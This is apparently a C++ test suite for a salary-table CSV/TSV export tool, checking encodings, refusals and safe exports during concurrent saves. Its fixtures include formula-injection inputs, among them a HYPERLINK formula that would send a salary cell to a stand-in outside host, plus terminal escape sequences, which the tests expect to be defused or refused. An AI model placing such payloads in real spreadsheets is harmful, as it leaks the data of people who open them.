// velmora-export: the data file's table on standard output as CSV or TSV.
// Tables are read back by Python's csv module, a parser that spreadsheet
// users' other tools share, not by one of ours; a file that velmora
// refuses is refused with velmora's own words; the data file, the
// settings and the lock are never touched; and an export taken while a
// velmora session saves is always a table that the session held.
#include "export/export.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "harness.h"
#include "screens.h"

namespace {

constexpr const char kPython[] = "/usr/bin/python3";
const std::string kBom = "\xEF\xBB\xBF";

// Python reads the table in file name with its csv module (as TSV: tab
// separated, no quoting) and prints each row's fields joined by \x1f, each
// row ended by \x1e, in UTF-8; a table it cannot parse gives no output.
const char kReader[] = R"(
import csv, sys
name, encoding, tsv = sys.argv[1], sys.argv[2], sys.argv[3] == 'tsv'
dialect = {'delimiter': '\t', 'quoting': csv.QUOTE_NONE} if tsv else {}
with open(name, newline='', encoding=encoding) as f:
    rows = list(csv.reader(f, strict=True, **dialect))
sys.stdout.buffer.write(''.join('\x1f'.join(r) + '\x1e' for r in rows).encode())
)";

std::string parsed(const Workdir& w, const std::string& table,
                   const std::string& encoding, bool tsv) {
  w.put("table.out", table);
  run_options o;
  o.program = kPython;
  o.args = {"-c", kReader, "table.out", encoding, tsv ? "tsv" : "csv"};
  run_result r = w.run(o);
  EXPECT_EQ(r.status, 0) << r.err;
  return r.out;
}

// The rows as parsed prints them: the header, then the records.
std::string rows(const std::vector<Rec>& records) {
  std::vector<Rec> all = {kTableHeader};
  all.insert(all.end(), records.begin(), records.end());
  std::string s;
  for (const Rec& r : all) {
    for (int k = 0; k < 8; k++) s += (k > 0 ? "\x1f" : "") + r[k];
    s += "\x1e";
  }
  return s;
}

TEST(Export, EveryAwkwardFieldSurvivesARealParser) {
  struct {
    const char* name;
    bool gbk_data;       // the data file's text is GBK, else UTF-8
    std::string locale;  // LC_ALL of the export
    std::vector<std::string> args;
    std::string file;   // the data file's name
    const char* reads;  // the encoding Python reads the output in
    bool tsv;
  } cases[] = {
      {"UTF-8 data in a UTF-8 locale",
       false,
       "C.UTF-8",
       {},
       "",
       "utf-8-sig",
       false},
      {"GBK data in the C locale", true, "C", {}, "", "utf-8-sig", false},
      {"GBK data named by --from",
       true,
       "C.UTF-8",
       {"--from", "gbk"},
       "",
       "utf-8-sig",
       false},
      {"UTF-8 data named by --from=",
       false,
       "C",
       {"--from=UTF-8"},
       "",
       "utf-8-sig",
       false},
      {"a file named on the command line",
       false,
       "C.UTF-8",
       {"copy.txt"},
       "copy.txt",
       "utf-8-sig",
       false},
      {"GBK output of UTF-8 data",
       false,
       "C.UTF-8",
       {"--to", "gbk"},
       "",
       "gbk",
       false},
      {"GBK output of GBK data", true, "C", {"--to", "gbk"}, "", "gbk", false},
      {"TSV", false, "C.UTF-8", {"--tsv"}, "", "utf-8-sig", true},
      {"TSV in GBK of GBK data",
       true,
       "C",
       {"--tsv", "--to", "gbk"},
       "",
       "gbk",
       true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    unlink((w.path() + "/velmora.conf").c_str());  // no password needed
    std::vector<Rec> records = awkward_records(c.gbk_data);
    std::string data = file(records);
    if (c.gbk_data) data = gbk(data);
    std::string file = c.file.empty() ? "student_data.txt" : c.file;
    w.put(file, data);
    std::set<std::string> before = w.names();
    run_result r = export_in(w, c.args, c.locale);
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(w.get(file), data);
    EXPECT_EQ(w.names(), before);
    // A formula in CSV reaches the spreadsheet behind an apostrophe.
    if (!c.tsv)
      for (Rec& r : records)
        for (std::string& f : r)
          if (f == "=1+2" || f == "@x") f = "'" + f;
    EXPECT_EQ(parsed(w, r.out, c.reads, c.tsv), rows(records));
  }
}

TEST(Export, WholeOutput) {
  const std::vector<Rec> one = {
      {"A1", "张三", "3,000", "\"x\"", "a\"b", ",", "\"", "-5"}};
  const std::string header =
      "ID,姓名,基本工资,职务工资,津贴,医疗保险,公积金,总工资\r\n";
  const std::string tsv_header =
      "ID\t姓名\t基本工资\t职务工资\t津贴\t医疗保险\t公积金\t总工资\n";
  const std::string row =
      "A1,张三,\"3,000\",\"\"\"x\"\"\",\"a\"\"b\",\",\",\"\"\"\",-5\r\n";
  const std::string tsv_row = "A1\t张三\t3,000\t\"x\"\ta\"b\t,\t\"\t-5\n";
  // What a spreadsheet would evaluate, beside numbers it must keep.
  const std::vector<Rec> formulas = {
      {"=C2*100", "=HYPERLINK(\"http://x/?s=\"&H2,\"张三\")", "-500", "+7",
       "-1+2", "@SUM(A1)", "1.5", "-2147483648"},
      {"-", "+", "-0.25", "+.5", "'=x", "=", "-5.", "0"}};
  const std::string defused =
      "'=C2*100,\"'=HYPERLINK(\"\"http://x/?s=\"\"&H2,\"\"张三\"\")\",-500,+7,"
      "'-1+2,'@SUM(A1),1.5,-2147483648\r\n"
      "'-,'+,-0.25,'+.5,''=x,'=,'-5.,0\r\n";
  const std::string raw =
      "=C2*100,\"=HYPERLINK(\"\"http://x/?s=\"\"&H2,\"\"张三\"\")\",-500,+7,"
      "-1+2,@SUM(A1),1.5,-2147483648\r\n"
      "-,+,-0.25,+.5,'=x,=,-5.,0\r\n";
  const std::string tsv_raw =
      "=C2*100\t=HYPERLINK(\"http://x/?s=\"&H2,\"张三\")\t-500\t+7\t"
      "-1+2\t@SUM(A1)\t1.5\t-2147483648\n"
      "-\t+\t-0.25\t+.5\t'=x\t=\t-5.\t0\n";
  struct {
    const char* name;
    std::vector<Rec> records;
    std::vector<std::string> args;
    std::string out;
  } cases[] = {
      {"CSV", one, {}, kBom + header + row},
      {"TSV", one, {"--tsv"}, kBom + tsv_header + tsv_row},
      {"GBK, without byte order mark", one, {"--to", "gbk"}, gbk(header + row)},
      {"no records", {}, {}, kBom + header},
      {"no records, GBK TSV", {}, {"--tsv", "--to", "gbk"}, gbk(tsv_header)},
      {"formulas in CSV", formulas, {}, kBom + header + defused},
      {"formulas in CSV, --raw", formulas, {"--raw"}, kBom + header + raw},
      {"formulas in TSV", formulas, {"--tsv"}, kBom + tsv_header + tsv_raw},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    w.put("student_data.txt", file(c.records));
    run_result r = export_in(w, c.args);
    EXPECT_EQ(r.out, c.out);
    EXPECT_EQ(r.status, 0);
  }
}

// The apostrophe goes on exactly the fields a spreadsheet would evaluate,
// and a reader of the table can always take it off again.
TEST(Export, ApostropheGoesOnFormulasAndComesOffAgain) {
  struct {
    const char* field;
    const char* written;
  } cases[] = {
      {"=1", "'=1"},         {"+1", "+1"},    {"-1", "-1"},    {"-1.5", "-1.5"},
      {"-1e5", "'-1e5"},     {"@A1", "'@A1"}, {"\tx", "'\tx"}, {"\rx", "'\rx"},
      {"-", "'-"},           {"'", "'"},      {"'x", "'x"},    {"'=x", "''=x"},
      {"''-1+2", "'''-1+2"}, {"'-5", "'-5"},  {"x=1", "x=1"},  {"", ""},
      {"张三", "张三"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.field);
    EXPECT_EQ(csv_guarded(c.field), c.written);
    EXPECT_EQ(csv_unguarded(c.written), c.field);
  }
}

// A file that velmora refuses to load is refused in the same words, with
// nothing on standard output.
TEST(Export, RefusesWhatVelmoraRefuses) {
  std::string hundred(100, 'x'), ok = line(rec("A1", "张三"));
  std::string many;
  for (int k = 0; k <= 1000; k++)
    many += line(rec("E" + std::to_string(k), "N"));
  struct {
    const char* name;
    std::string bytes;
  } cases[] = {
      {"100-byte name", ok + line(rec("A2", hundred))},
      {"total not a number", ok + "a b c d e f g 12a\n"},
      {"total above 32 bits", "a b c d e f g 2147483648\n"},
      {"short last record", ok + "A2\t\t李四\t1\n"},
      {"1001 records", many},
      // Without a note of an append in progress, a last line without line
      // end is the hand's, refused when short as velmora refuses it.
      {"short last line without line end", ok + "A2\t\t李四\t1"},
      {"seven columns, no line end", ok + "A2 李四 1 2 3 4 5"},
      {"ESC in a name", ok + line(rec("A2", "李\x1b[8m四"))},
      {"U+009B in a UTF-8 name", ok + line(rec("A2",
                                               "李\xC2\x9B"
                                               "8m四"))},
      {"two encodings mixed",
       ok + line(rec("A2", gbk("李四"))) + line(rec("A3", gbk("王五")))},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    w.put("student_data.txt", c.bytes);
    run_result velmora = w.run(login("0\n"));
    ASSERT_EQ(velmora.status, 1);
    run_result r = export_in(w, {});
    EXPECT_EQ(r.err, "velmora-export: " + velmora.err);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(w.data(), c.bytes);
    // A file named on the command line is named in the message.
    w.put("other.txt", c.bytes);
    size_t at = velmora.err.find("student_data.txt");
    std::string named = velmora.err;
    named.replace(at, std::string("student_data.txt").size(), "other.txt");
    EXPECT_EQ(export_in(w, {"other.txt"}).err, "velmora-export: " + named);
  }
}

// A file far larger than any table (a sparse one of 3 GiB) is refused by
// velmora and velmora-export alike before it is read, so that neither
// fills the memory; the largest file a table can be is still loaded.
TEST(Export, FarLargerThanAnyTableIsRefusedUnread) {
  constexpr off_t kBound = 2 * 1024 * 1024;
  struct {
    const char* name;
    off_t size;
    bool sparse;  // a hole, else blanks
  } cases[] = {
      {"3 GiB, sparse", off_t{3} << 30, true},
      {"a byte over the bound", kBound + 1, false},
      {"the bound itself", kBound, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    const std::string data = w.path() + "/student_data.txt";
    if (c.sparse) {
      w.put("student_data.txt", "");
      ASSERT_EQ(truncate(data.c_str(), c.size), 0);
    } else {
      w.put("student_data.txt", std::string(static_cast<size_t>(c.size), ' '));
    }
    const bool refused = c.size > kBound;
    const std::string says =
        "数据文件 student_data.txt 有 " + std::to_string(c.size) +
        " 字节，超过 1000 条记录所能占用的 2097152 字节，不是职工记录表，"
        "不予读取。\n";
    run_result velmora = w.run(login("0\n"));
    screen out = screen::pipes();
    out.greeting();
    if (!refused) out.start(0).farewell();
    EXPECT_EQ(velmora.out, out.bytes);
    EXPECT_EQ(velmora.err, refused ? says : "");
    EXPECT_EQ(velmora.status, refused ? 1 : 0);
    run_result r = export_in(w, {});
    EXPECT_EQ(r.err, refused ? "velmora-export: " + says : "");
    EXPECT_EQ(
        r.out,
        refused
            ? ""
            : kBom +
                  "ID,姓名,基本工资,职务工资,津贴,医疗保险,公积金,总工资\r\n");
    EXPECT_EQ(r.status, refused ? 1 : 0);
    struct stat st {};
    ASSERT_EQ(stat(data.c_str(), &st), 0);
    EXPECT_EQ(st.st_size, c.size);
    if (target().windows) continue;  // Wine's own memory is no measure
    // Far below the file, with room for the sanitizers' own.
    EXPECT_LT(velmora.peak_kb, 256 * 1024);
    EXPECT_LT(r.peak_kb, 256 * 1024);
  }
}

TEST(Export, RefusesFilesItCannotRead) {
  struct {
    const char* name;
    void (*make)(const Workdir&);
    std::string says;
  } cases[] = {
      // Windows' reasons are the operator's own words.
      {"missing", [](const Workdir&) {},
       std::string("无法打开数据文件 student_data.txt：") +
           (target().windows ? "找不到文件" : "No such file or directory")},
      {"a directory",
       [](const Workdir& w) {
         mkdir((w.path() + "/student_data.txt").c_str(), 0700);
       },
       "数据文件 student_data.txt 不是普通文件。"},
      // Opened without waiting for a writer, then refused.
      {"a FIFO",
       [](const Workdir& w) {
         mkfifo((w.path() + "/student_data.txt").c_str(), 0600);
       },
       "数据文件 student_data.txt 不是普通文件。"},
  };
  for (const auto& c : cases) {
    if (c.name == std::string("a FIFO") && windows_skips_row(c.name, "a FIFO"))
      continue;
    SCOPED_TRACE(c.name);
    Workdir w;
    c.make(w);
    std::set<std::string> before = w.names();
    run_result r = export_in(w, {});
    EXPECT_EQ(r.err, std::string("velmora-export: ") + c.says + "\n");
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(w.names(), before);
  }
}

// A file name typed in GBK is shown in GBK, like the words around it, and
// a data file named in a message keeps its name whatever it holds.
TEST(Export, AFileNameInTheMessageTakesTheConsolesEncoding) {
  SKIP_ON_WINDOWS("Wine hands a program its arguments decoded by the locale");
  Workdir w;
  run_result r = export_in(w, {gbk("不存在.txt")}, "C");
  EXPECT_EQ(r.err, gbk("velmora-export: 无法打开数据文件 不存在.txt："
                       "No such file or directory\n"));
  EXPECT_EQ(r.status, 1);
  // A name GBK cannot read: the bytes it cannot read become "?".
  r = export_in(w, {"\xff.txt"}, "C");
  EXPECT_EQ(r.err, gbk("velmora-export: 无法打开数据文件 ?.txt："
                       "No such file or directory\n"));
}

// Bytes that are not valid in the data's encoding, and characters the
// output's encoding has no code for, stop the export with a message that
// names the record and the field, and nothing is written; --lossy puts a
// replacement in their place.
// What a conversion fault's message tells the operator to do.
constexpr const char kBadBytesHint[] =
    "请用 --from 指明数据文件的编码，或用 --lossy 以 U+FFFD 代替这些字节。";
constexpr const char kNoCodeHint[] =
    "请改用 UTF-8 输出，或用 --lossy 以 ? 代替。";

TEST(Export, BadBytesNameTheirRecordOrAreReplaced) {
  const std::string first = line(rec("A1", "ok"));
  const std::string fffd = "\xEF\xBF\xBD";  // U+FFFD, in UTF-8
  struct {
    const char* name;
    Rec bad;  // the second record
    std::vector<std::string> args;
    const char* says;      // after "第 2 条记录的"
    int field;             // 0-based, in the order shown
    std::string replaced;  // the field with --lossy
    const char* reads;     // the output's encoding, for Python
  } cases[] = {
      {"GBK read as UTF-8",
       rec("A2", gbk("张三")),
       {"--from", "utf-8"},
       "第 2 列（姓名）含有不是 UTF-8 编码的字节",
       1,
       fffd + fffd + fffd + fffd,
       "utf-8-sig"},
      {"UTF-8 cut inside a character",
       rec(std::string("汉").substr(0, 2), "x"),
       {"--from", "utf-8"},
       "第 1 列（ID）含有不是 UTF-8 编码的字节",
       0,
       fffd + fffd,
       "utf-8-sig"},
      {"0xFF in GBK",
       {"A2", "n", "1", "2",
        "a\xFF"
        "b",
        "4", "5", "6"},
       {"--from", "gbk"},
       "第 5 列（津贴）含有不是 GBK 编码的字节",
       4,
       "a" + fffd + "b",
       "utf-8-sig"},
      {"GBK first byte at the field's end",
       {"A2", "n", "1", "2", "3", "4", "a\xD5", "6"},
       {"--from", "gbk"},
       "第 7 列（公积金）含有不是 GBK 编码的字节",
       6,
       "a" + fffd,
       "utf-8-sig"},
      {"no GBK code for the character",
       rec("A2", "笑😀"),
       {"--to", "gbk"},
       "第 2 列（姓名）含有 GBK 无法表示的字符",
       1,
       "笑?",
       "gbk"},
      {"bad GBK written as GBK",
       {"A2", "n", "\xFF", "2", "3", "4", "5", "6"},
       {"--from", "gbk", "--to", "gbk"},
       "第 3 列（基本工资）含有不是 GBK 编码的字节",
       2,
       "?",
       "gbk"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    w.put("student_data.txt", first + line(c.bad));
    run_result r = export_in(w, c.args);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    // The whole line, so that a field or a fault named wrongly fails.
    bool no_code = std::string(c.says).find("无法表示") != std::string::npos;
    EXPECT_EQ(r.err, "velmora-export: 数据文件 student_data.txt 第 2 条记录的" +
                         std::string(c.says) + "。" +
                         (no_code ? kNoCodeHint : kBadBytesHint) + "\n");

    std::vector<std::string> lossy = c.args;
    lossy.push_back("--lossy");
    r = export_in(w, lossy);
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(r.err, "");
    Rec want = c.bad;
    want[c.field] = c.replaced;
    EXPECT_EQ(parsed(w, r.out, c.reads, false), rows({rec("A1", "ok"), want}));
  }
}

// The file's encoding is decided as velmora decides it, whatever the
// locale: from the bytes, or VELMORA_FILE_ENCODING, or --from over both.
TEST(Export, DecidesTheFilesEncodingAsVelmoraDoes) {
  const std::string fffd = "\xEF\xBF\xBD";  // U+FFFD, in UTF-8
  const std::string mix =
      line(rec("A1", "张三")) + line(rec("A2", gbk("李四")));
  struct {
    const char* name;
    std::string bytes, locale;
    std::vector<std::string> args, env;
    std::vector<Rec> want;
  } cases[] = {
      {"GBK file, UTF-8 locale",
       line(rec("A1", gbk("张三"))),
       "C.UTF-8",
       {},
       {},
       {rec("A1", "张三")}},
      {"UTF-8 file, GBK locale",
       line(rec("A1", "张三")),
       "C",
       {},
       {},
       {rec("A1", "张三")}},
      {"a byte order mark",
       kBom + line(rec("A1", "Li")),
       "C",
       {},
       {},
       {rec("A1", "Li")}},
      // GBK 郑谢 is valid UTF-8 (Hebrew and Cyrillic): a UTF-8 locale
      // would read it so.
      {"the setting",
       line(rec("A1", gbk("郑谢"))),
       "C.UTF-8",
       {},
       {"VELMORA_FILE_ENCODING=gbk"},
       {rec("A1", "郑谢")}},
      {"--from over the setting",
       line(rec("A1", "张三")),
       "C.UTF-8",
       {"--from", "utf-8"},
       {"VELMORA_FILE_ENCODING=gbk"},
       {rec("A1", "张三")}},
      {"a mix as --from and --lossy take it",
       mix,
       "C.UTF-8",
       {"--from", "utf-8", "--lossy"},
       {},
       {rec("A1", "张三"), rec("A2", fffd + fffd + fffd + fffd)}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    w.put("student_data.txt", c.bytes);
    run_options o;
    o.program = VELMORA_EXPORT_BIN;
    o.args = c.args;
    o.locale = c.locale;
    o.env = c.env;
    run_result r = w.run(o);
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(parsed(w, r.out, "utf-8-sig", false), rows(c.want));
  }
}

TEST(Export, HelpAndVersionInTheConsolesEncoding) {
  const std::string usage = "用法：velmora-export [选项] [数据文件]\n";
  const std::string version = "velmora-export " VELMORA_VERSION "\n";
  struct {
    std::vector<std::string> args;
    std::string locale;
    std::string out;  // the usage's first line, or the whole version
  } cases[] = {
      {{"--help"}, "C.UTF-8", usage},
      {{"-h"}, "C", gbk(usage)},
      {{"--version"}, "C.UTF-8", version},
      {{"-V", "--bogus"}, "C", version},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args[0] + " in " + c.locale);
    Workdir w;
    w.put("student_data.txt", "not a table\n");  // never read
    run_result r = export_in(w, c.args, c.locale);
    EXPECT_EQ(c.out == version ? r.out : r.out.substr(0, c.out.size()), c.out);
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.status, 0);
  }
}

// A bad command line gets one line on standard error that names the
// argument and points to --help, exit status 2, and nothing else: the
// file is not even read (it would be refused with status 1).
TEST(Export, BadArgumentsAreNamed) {
  struct {
    std::vector<std::string> args;
    std::string err;  // what comes between "velmora-export：" and the hint
  } cases[] = {
      {{"--bogus"}, "无法识别的参数“--bogus”"},
      {{"-x"}, "无法识别的参数“-x”"},
      {{"--tsv=1"}, "不带值的选项“--tsv=1”"},
      {{"--from", "latin1"}, "不支持的编码（应为 gbk 或 utf-8）“latin1”"},
      {{"--to", "utf-16"}, "不支持的编码（应为 gbk 或 utf-8）“utf-16”"},
      {{"--tsv", "--from"}, "缺少值（gbk 或 utf-8）的选项“--from”"},
      {{"a.txt", "b.txt"}, "只能指定一个数据文件，多余的参数“b.txt”"},
      {{"--xlsx"}, "需要同时用 -o 指定输出文件的选项“--xlsx”"},
      {{"--xlsx", "-o", "t.xlsx", "--to", "gbk"},
       "不能与 --xlsx 同用（工作簿总是 UTF-8）“--to”"},
      {{"--tsv", "--xlsx"}, "--tsv 和 --xlsx 只能选一个“--xlsx”"},
      {{"--xlsx=1"}, "不带值的选项“--xlsx=1”"},
      {{"-o"}, "缺少值（输出文件）的选项“-o”"},
      {{"--tsv", "--output"}, "缺少值（输出文件）的选项“--output”"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args.back());
    Workdir w;
    w.put("student_data.txt", "not a table\n");
    run_result r = export_in(w, c.args);
    EXPECT_EQ(r.status, 2);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "velmora-export：" + c.err +
                         "，请运行“velmora-export --help”查看用法。\n");
  }
}

// velmora's rule for a last line without line end: the lock file's note
// of an append in progress that began exactly there leaves it out (the
// save is still under way, or a crash cut it short), whatever it looks
// like, and the file keeps it (velmora decides about it at its next
// start). Any other such line was written by hand, and a whole one is
// exported as velmora loads it. The note is read, never the lock taken.
TEST(Export, LastLineWithoutLineEndAsVelmoraHasIt) {
  const std::vector<Rec> two = {rec("A1", "张三"), rec("A2", "李四", "2100")};
  const std::string whole = file(two);
  const Rec third = rec("A3", "王五", "21");
  const std::string notice =
      "velmora-export: 数据文件 student_data.txt "
      "的最后一行是一次未完成的保存，未导出该行。\n";
  auto at = [](size_t offset) {
    return "append at " + std::to_string(offset) + "\n";
  };
  std::string hand = line(third);
  hand.erase(hand.find_last_not_of("\r\n") + 1);
  struct {
    const char* name;
    std::string bytes;
    std::string note;
    std::vector<Rec> exported;
    std::string err;
  } cases[] = {
      {"cut inside a column", whole + "A3\t\t王", at(whole.size()), two,
       notice},
      {"cut inside the total, looking whole", whole + hand, at(whole.size()),
       two, notice},
      {"the only line", "A1\t\t张", at(0), {}, notice},
      {"blanks after the last line end", whole + " \t", "", two, ""},
      {"a whole line by hand", whole + hand, "", {two[0], two[1], third}, ""},
      {"a note elsewhere", whole + hand, at(0), {two[0], two[1], third}, ""},
      {"a file last saved by an editor",
       whole.substr(0, whole.size() - written_line_end().size()), "", two, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Workdir w;
    w.put("student_data.txt", c.bytes);
    w.put("student_data.txt.lock", c.note);
    run_result r = export_in(w, {});
    EXPECT_EQ(r.err, c.err);
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(parsed(w, r.out, "utf-8-sig", false), rows(c.exported));
    EXPECT_EQ(w.data(), c.bytes);
    EXPECT_EQ(w.get("student_data.txt.lock"), c.note);
  }
  // The lock file beside a file named on the command line is the one read.
  Workdir w;
  w.put("other.txt", whole + "A3\t\t王");
  w.put("other.txt.lock", at(whole.size()));
  run_result r = export_in(w, {"other.txt"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(parsed(w, r.out, "utf-8-sig", false), rows(two));
  EXPECT_FALSE(w.exists("student_data.txt.lock"));
}

// The data file as the records of a TSV export would write it.
std::string as_data_file(const std::string& tsv) {
  std::string file;
  size_t start = tsv.find('\n') + 1;  // past the header
  for (size_t end; (end = tsv.find('\n', start)) != std::string::npos;
       start = end + 1) {
    std::string row = tsv.substr(start, end - start);
    file += row.replace(row.find('\t'), 1, "\t\t") + target().line_end;
  }
  return file;
}

// The table an export shows, as the data file would hold it. The export
// writes no file, whatever a program beside it changes meanwhile.
std::string exported_file(const Workdir& w) {
  run_options o;
  o.program = VELMORA_EXPORT_BIN;
  o.args = {"--tsv"};
  o.locale = "C.UTF-8";
  o.writes_files = false;
  run_result r = w.run(o);
  EXPECT_EQ(r.status, 0) << r.err;
  return as_data_file(r.out);
}

// A velmora session in the same folder enters records (each save appends
// a line) and then modifies the first one again and again (each save
// replaces the file by rename). An export is taken the moment each save
// is typed; each must show a table that the session held.
TEST(Export, BesideALongSessionEachExportIsATableItHeld) {
  constexpr int kEntries = 60, kChanges = 10;
  std::vector<Rec> table;
  std::set<std::string> held = {""};
  Workdir w;
  w.put("student_data.txt", "");
  run_options session;
  session.input = login("1\n");
  std::unique_ptr<background> velmora = w.start(session);
  for (int k = 0; k < kEntries; k++) {
    table.push_back(rec("E" + std::to_string(k), "职工" + std::to_string(k)));
    held.insert(file(table));
    velmora->type(answers(table.back()) + (k + 1 < kEntries ? "1\n" : "0\n"));
    std::string seen = exported_file(w);
    EXPECT_EQ(held.count(seen), 1u) << "entry " << k << ":\n" << seen;
  }
  for (int k = 0; k < kChanges; k++) {
    std::string was = table[0][0];
    table[0] = rec("M" + std::to_string(k), "改" + std::to_string(k));
    held.insert(file(table));
    velmora->type("5\n1\n" + was + "\n" + answers(table[0]));
    std::string seen = exported_file(w);
    EXPECT_EQ(held.count(seen), 1u) << "change " << k << ":\n" << seen;
  }
  velmora->type("0\n");
  run_result end = velmora->wait();
  EXPECT_EQ(end.status, 0) << end.err;
  EXPECT_EQ(w.data(), file(table));
  EXPECT_EQ(exported_file(w), file(table));
}

// The counted calls of a run with the faultfs shim, from its log: the
// bytes of each write, 0 for any other call.
std::vector<size_t> counted_calls(const std::string& log) {
  std::vector<size_t> bytes;
  std::istringstream in(log);
  std::string op, file;
  for (size_t n; in >> op >> file >> n;)
    bytes.push_back(op.find("write") != std::string::npos ? n : 0);
  return bytes;
}

run_options paused(const Workdir& w, const std::string& answers, size_t at,
                   size_t keep) {
  run_options o;
  o.input = login(answers);
  o.env = {std::string("LD_PRELOAD=") + VELMORA_FAULTFS_PRELOAD,
           "VELMORA_FAULT=pause", "VELMORA_FAULT_AT=" + std::to_string(at),
           "VELMORA_FAULT_KEEP=" + std::to_string(keep),
           "VELMORA_FAULT_LOG=" + w.path() + "/faultfs.log"};
  return o;
}

// Each step of a save caught in the middle: the faultfs shim stops velmora
// before its Nth call that writes, syncs, cuts, renames or closes the data
// file, the temporary file, the lock file or the folder, and for a write
// also after only its first byte, half of it, or all but its last two
// bytes (an appended line cut inside its total looks whole). The export taken
// then must show the table from before the save or the one after it, whole, and
// velmora, let go on, must finish the save.
TEST(Export, CaughtInsideEveryStepOfASaveShowsBeforeOrAfter) {
  SKIP_ON_WINDOWS("the LD_PRELOAD fault shim cannot reach a Windows program");
  std::vector<Rec> three = {rec("A1", "张三"), rec("A2", "李四"),
                            rec("A3", "王五")};
  std::vector<Rec> added = three, changed = three;
  added.push_back(rec("A4", "赵六", "2100"));
  changed[1] = rec("B2", "李四", "-20");
  struct {
    const char* name;
    std::string answers;
    std::vector<Rec> after;
  } saves[] = {
      {"entry", "1\n" + answers(added[3]) + "0\n0\n", added},
      {"modification", "5\n1\nA2\n" + answers(changed[1]) + "0\n", changed},
  };
  for (const auto& save : saves) {
    Workdir clean;
    clean.put("student_data.txt", file(three));
    std::unique_ptr<background> run =
        clean.start(paused(clean, save.answers, 0, 0));
    ASSERT_EQ(run->wait().status, 0);
    std::vector<size_t> calls = counted_calls(clean.get("faultfs.log"));
    for (size_t at = 1; at <= calls.size(); at++) {
      size_t n = calls[at - 1];
      for (size_t keep : {size_t{0}, size_t{1}, n / 2, n - 2}) {
        if (keep > 0 && (n < 3 || keep >= n)) continue;
        SCOPED_TRACE(std::string(save.name) + ", call " + std::to_string(at) +
                     ", " + std::to_string(keep) + " bytes put down");
        Workdir w;
        w.put("student_data.txt", file(three));
        std::unique_ptr<background> velmora =
            w.start(paused(w, save.answers, at, keep));
        ASSERT_TRUE(velmora->stopped());
        std::string seen = exported_file(w);
        EXPECT_TRUE(seen == file(three) || seen == file(save.after)) << seen;
        velmora->resume();
        EXPECT_EQ(velmora->wait().status, 0);
        EXPECT_EQ(w.data(), file(save.after));
      }
    }
  }
}

}  // namespace
